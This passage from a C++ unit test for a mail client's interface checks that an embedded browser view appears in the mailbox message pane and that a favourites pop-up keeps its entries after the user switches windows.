  // Once made, the browser's view is the mailbox window's message pane.
  EXPECT_EQ(&mailbox->messageView(), static_cast<ui::MessageView*>(&browser->view()));
  EXPECT_TRUE(browser->view().isVisibleTo(mailbox));
  EXPECT_EQ(window().addressCombo()->currentText().toStdString(), url.substr(4, url.size() - 5));

  // Another window in front and back again: the pop-up keeps its entries.
  window().runCommand(ui::cmd::kAddressBook);
  ASSERT_NE(window().currentMenu(), ui::kMenuMailBox);
  window().mdiArea()->setActiveSubWindow(window().mdiArea()->subWindowList().front());
  ASSERT_EQ(window().currentMenu(), ui::kMenuMailBox);
  EXPECT_EQ(popupLayout(favouritesPopup(window())), expected);
}

}  // namespace
}  // namespace zuv
